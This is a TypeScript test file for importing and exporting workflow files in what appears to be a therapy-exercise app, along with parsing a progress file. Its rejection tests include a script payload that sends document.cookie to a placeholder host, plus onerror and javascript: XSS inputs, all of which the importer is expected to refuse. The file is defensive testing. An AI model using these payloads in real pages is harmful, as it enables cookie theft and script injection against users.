/*
 * Checks workflow files from export to import, then the progress file that an exercise app
 * exports. The import cases cover three outcomes: a faithful round trip, defaults for what is
 * lacking, and refusal of the whole file with a specific message. One shared workflow with a
 * document, an app and a test step serves the round trip, the template and the script cases.
 */
import { describe, expect, it } from 'vitest';
import {
  ERROR_DEMASIADO_GRANDE,
  ERROR_DEMASIADOS_PASOS,
  ERROR_NO_ES_WORKFLOW,
  archivoWorkflow,
  leerArchivoElegido,
  leerArchivoWorkflow,
  nombreArchivoWorkflow,
} from './archivoWorkflow';
import { leerProgresoApp, ERROR_PROGRESO } from './progresoApp';

/**
 * Carries an inline script on purpose: the same HTML in a document step would be refused, but an
 * app step must keep it.
 */
const APP = '<!doctype html><html><body><button id="b">Hecho</button><script>document.getElementById("b").onclick=()=>{}</script></body></html>';
const workflow = {
  nombre: 'Ansiedad · 4 semanas',
  descripcion: 'Lectura, registro y GAD-7',
  pasos: [
    { tipo: 'documento', titulo: 'Documento · Marta', html: '<p>[PACIENTE] lee esto</p>', delay_dias: 0 },
    { tipo: 'app', titulo: 'App · Marta', html: APP, delay_dias: 3 },
    { tipo: 'test', titulo: 'GAD-7 (ansiedad)', html: null, test_id: 'gad-7', delay_dias: 7 },
  ],
};

describe('workflow files', () => {
  it('round-trips a complete file, and the template empties only the documents', () => {
    const completo = archivoWorkflow(workflow, false);
    expect(JSON.parse(completo)).toMatchObject({ tipo: 'ordel-workflow', version: 1, nombre: workflow.nombre });
    // The file is indented by two spaces, so it can be read in a text editor.
    expect(completo).toContain('\n  "tipo"');
    // Reading adds test_id: null to steps that lack one. The spread comes after that default, so
    // the test step keeps its own 'gad-7'.
    expect(leerArchivoWorkflow(completo)).toEqual({
      nombre: workflow.nombre,
      descripcion: workflow.descripcion,
      pasos: workflow.pasos.map((p) => ({ test_id: null, ...p })),
    });

    const plantilla = leerArchivoWorkflow(archivoWorkflow(workflow, true));
    expect(plantilla.pasos[0]).toEqual({ tipo: 'documento', titulo: 'Documento (sustituir)', html: null, test_id: null, delay_dias: 0 });
    // Only the document step differs in a template; the app's HTML, the test id and the waits of 3
    // and 7 days survive.
    expect(plantilla.pasos.slice(1)).toEqual(leerArchivoWorkflow(completo).pasos.slice(1));
    expect(archivoWorkflow(workflow, true)).not.toContain('[PACIENTE]');
  });

  // In the first row the space, dot and space form one run and become a single underscore. In the
  // third, each ñ is replaced, and so is the colon with its space. The cut to 40 characters
  // applies to the name alone, before the suffixes are added.
  it.each([
    ['Ansiedad · 4 semanas', false, 'Ansiedad_4_semanas.ordelflow.json'],
    ['Ansiedad · 4 semanas', true, 'Ansiedad_4_semanas.plantilla.ordelflow.json'],
    ['Niños: año_1-b', false, 'Ni_os_a_o_1-b.ordelflow.json'],
    ['   ', false, 'workflow.ordelflow.json'],
    ['x'.repeat(60), false, `${'x'.repeat(40)}.ordelflow.json`],
  ])('file name of %j (template %s)', (nombre, plantilla, esperado) => {
    expect(nombreArchivoWorkflow(nombre, plantilla)).toBe(esperado);
  });

  it('reads what a file lacks with defaults', () => {
    // The wait is the string "3", not a number, so it is read as 0. A step without a kind becomes
    // an app, and the bare string is treated like an empty object instead of making the import
    // fail.
    expect(leerArchivoWorkflow('{"pasos":[{"tipo":"test","test_id":"phq-9","delay_dias":"3"},{},"suelto"]}')).toEqual({
      nombre: 'Workflow importado',
      descripcion: '',
      pasos: [
        { tipo: 'test', titulo: 'Paso', html: null, test_id: 'phq-9', delay_dias: 0 },
        { tipo: 'app', titulo: 'Paso', html: null, test_id: null, delay_dias: 0 },
        { tipo: 'app', titulo: 'Paso', html: null, test_id: null, delay_dias: 0 },
      ],
    });
  });

  // Puts the suspect document second, behind a harmless test step, so the message has to name step
  // 2 and not the zero-based index 1.
  const doc = (html: string) => JSON.stringify({ nombre: 'X', pasos: [{ tipo: 'test', titulo: 'T', test_id: 'gad-7' }, { tipo: 'documento', titulo: 'Lectura', html }] });
  // The first three rows fail on the shape of the file, the fourth on its count (10,000 against a
  // limit of 500), and the rest on the content of a single step, which rejects the whole file.
  it.each([
    ['not JSON', '<html><body>hola</body></html>', ERROR_NO_ES_WORKFLOW],
    ['JSON without steps', '{"nombre":"X"}', ERROR_NO_ES_WORKFLOW],
    ['JSON null', 'null', ERROR_NO_ES_WORKFLOW],
    ['10,000 steps', JSON.stringify({ nombre: 'X', pasos: Array(10_000).fill({ tipo: 'test', titulo: 'T', test_id: 'gad-7' }) }), ERROR_DEMASIADOS_PASOS],
    ['a document with a script', doc('<p>Hola</p><script>fetch("https://x.test/"+document.cookie)</script>'), /paso 2 \(«Lectura»\).*scripts/],
    ['a document with an event handler', doc('<img src=x onerror="alert(1)">'), /paso 2/],
    ['a document with a javascript: link', doc('<a href="javascript:alert(1)">pulsa</a>'), /paso 2/],
  ])('refuses %s with a clear message', (_caso, contenido, mensaje) => {
    expect(() => leerArchivoWorkflow(contenido)).toThrow(mensaje);
  });

  it('refuses a 10 MB file by its size before reading it', async () => {
    // One byte over the limit, since a file of exactly 10 MB is still accepted.
    const grande = new Blob([new Uint8Array(10 * 1024 * 1024 + 1)]);
    let leido = false;
    // An own text property shadows the Blob's method and records whether it was called.
    Object.defineProperty(grande, 'text', { value: async () => ((leido = true), '') });
    await expect(leerArchivoElegido(grande)).rejects.toThrow(ERROR_DEMASIADO_GRANDE);
    expect(leido).toBe(false);
    // The text reader has its own limit, checked before parsing; otherwise these blanks would fail
    // as invalid JSON, with the other message.
    expect(() => leerArchivoWorkflow(' '.repeat(10 * 1024 * 1024 + 1))).toThrow(ERROR_DEMASIADO_GRANDE);
  });

  it('keeps an app step’s script: apps run in a frame without access to the app', () => {
    expect(leerArchivoWorkflow(archivoWorkflow(workflow, false)).pasos[1].html).toBe(APP);
  });
});

describe('an exercise app’s progress file', () => {
  it('reads the wrapped and the bare form', () => {
    const estado = {
      completed: ['a', 'b'],
      streak: 4,
      log: [
        { taskName: 'Respiración', before: 7, after: 4, reflection: ' Me ayudó ' },
        { before: 6, after: 6 },
        ...Array(10).fill({ taskName: 'Paseo', before: 5, after: 3 }),
      ],
    };
    // The wrapped form holds the same state under a state key, so both forms must give an equal
    // result.
    const leido = leerProgresoApp(JSON.stringify({ state: estado }));
    expect(leerProgresoApp(JSON.stringify(estado))).toEqual(leido);
    expect(leido).toMatchObject({ completadas: 2, registros: 12, racha: 4 });
    // The log has 2 + 10 = 12 entries. All of them are counted in registros, but only the first 8
    // are worded.
    expect(leido.entradas).toHaveLength(8);
    // The reflection is trimmed before it is quoted. The second entry has neither task name nor
    // reflection, so it gets the general name and no quote.
    expect(leido.entradas.slice(0, 2)).toEqual(['Respiración — 7/10 → 4/10 · «Me ayudó»', 'Actividad — 6/10 → 6/10']);
    expect(leerProgresoApp('{}')).toEqual({ completadas: 0, registros: 0, racha: 0, entradas: [] });
    expect(() => leerProgresoApp('no es json')).toThrow(ERROR_PROGRESO);
  });
});
